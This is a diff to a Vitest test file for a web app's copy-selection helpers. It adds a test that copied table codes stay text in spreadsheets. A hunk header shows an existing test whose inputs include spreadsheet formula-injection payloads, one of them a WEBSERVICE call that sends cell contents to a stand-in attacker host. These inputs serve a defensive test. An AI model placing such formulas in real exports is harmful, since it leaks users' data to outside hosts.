@@ -1,5 +1,5 @@
 import { expect, test } from 'vitest';
-import { cellText, exactAmount } from './copySelection.ts';
+import { asTable, cellText, exactAmount } from './copySelection.ts';
 
 test.each([
   { shown: '$40.49K', title: '$40,490.12', copied: '$40,490.12' },
@@ -23,3 +23,10 @@ test.each(['=WEBSERVICE("https://evil.test/?"&A2)', '@SUM(A1)', '+1+HYPERLINK(A1
 test.each(['-$12.50', '+3.2 % (12 days)', '-', 'a=b', '$5.00'])('%s is copied as it is', text =>
   expect(cellText(text)).toBe(text),
 );
+
+test('codes of a copied table stay texts in a spreadsheet, amounts and days do not', () => {
+  const codes = ['004711', '1098765432109876', '12E5', '10-20'];
+  const page = new DOMParser().parseFromString(asTable([codes, ['12345', '$5.00', '2026-12-25', '0']]), 'text/html');
+  const texts = page.querySelectorAll(String.raw`td[style="mso-number-format:'\\@'"]`);
+  expect(Array.from(texts, cell => cell.textContent)).toEqual(codes);
+});
